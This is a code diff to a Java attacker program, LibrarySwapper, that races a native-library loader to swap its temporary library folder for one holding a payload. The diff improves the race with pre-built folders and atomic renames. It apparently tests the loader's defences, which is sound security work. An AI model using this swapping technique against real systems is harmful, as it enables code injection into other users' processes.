@@ -15,14 +15,15 @@ import java.util.Set;
  * The attacker, run as another user: watches PARENT for the loader's new folders and, wherever the
  * parent lets it, moves each one away, puts a folder of its own under the same name with PAYLOAD as
  * the library, and swaps PAYLOAD back in over the copy the loader writes into that folder. Runs until
- * STOP exists (at most a minute), then prints how often it tried and how often it moved a folder.
+ * STOP exists (at most a minute). Prints a line for each folder it tries, and at the end how often
+ * it tried and how often it moved a folder.
  *
  * <pre>java LibrarySwapper PARENT PAYLOAD LIBRARY-FILE-NAME LIBRARY-SIZE STOP</pre>
  */
 public final class LibrarySwapper {
     private static final String FOLDER_PREFIX = "marvesta-opt-algo-java-lib-";
     private static final long MAX_NANOS = 60_000_000_000L;
-    private static final long WAIT_FOR_COPY_NANOS = 2_000_000_000L;
+    private static final long WAIT_FOR_COPY_NANOS = 100_000_000L;
 
     private final Path payload;
     private final String libraryFile;
@@ -57,25 +58,30 @@ public final class LibrarySwapper {
 
     private void swap(Path folder) throws IOException {
         attempts++;
+        System.out.println("SWAPPER tries " + folder.getFileName());
+        // Made before the move, so that the swap is two renames with nothing in between.
+        Path ready = folder.resolveSibling(".ready-" + attempts);
+        Files.createDirectory(ready);
+        Files.setPosixFilePermissions(ready, PosixFilePermissions.fromString("rwxrwxrwx"));
+        Files.copy(payload, ready.resolve(libraryFile));
+        Files.copy(payload, ready.resolve(".spare"));
         try {
             Files.move(folder, folder.resolveSibling(folder.getFileName() + ".moved"), StandardCopyOption.ATOMIC_MOVE);
         } catch (IOException refused) {
             return; // a sticky parent keeps other users from moving the loader's folder
         }
-        Files.createDirectory(folder);
-        Files.setPosixFilePermissions(folder, PosixFilePermissions.fromString("rwxrwxrwx"));
-        Path library = folder.resolve(libraryFile);
-        Path spare = folder.resolve(".spare");
-        Files.copy(payload, library);
-        Files.copy(payload, spare);
-        Object planted = fileKey(library);
+        Files.move(ready, folder, StandardCopyOption.ATOMIC_MOVE);
         moves++;
-        // Where the loader writes its copy into this folder after all, put the payload back over it.
+        // Where the loader writes its copy into this folder after all, put the payload back over it;
+        // until the loader removes the folder.
+        Path library = folder.resolve(libraryFile);
+        Object planted = fileKey(library);
         long start = System.nanoTime();
-        while (System.nanoTime() - start < WAIT_FOR_COPY_NANOS) {
+        while (System.nanoTime() - start < WAIT_FOR_COPY_NANOS && Files.isDirectory(folder)) {
             Object now = fileKey(library);
             if (now != null && !Objects.equals(now, planted) && sizeOf(library) == librarySize) {
-                Files.move(spare, library, StandardCopyOption.ATOMIC_MOVE, StandardCopyOption.REPLACE_EXISTING);
+                Files.move(folder.resolve(".spare"), library, StandardCopyOption.ATOMIC_MOVE,
+                        StandardCopyOption.REPLACE_EXISTING);
                 return;
             }
             Thread.onSpinWait();
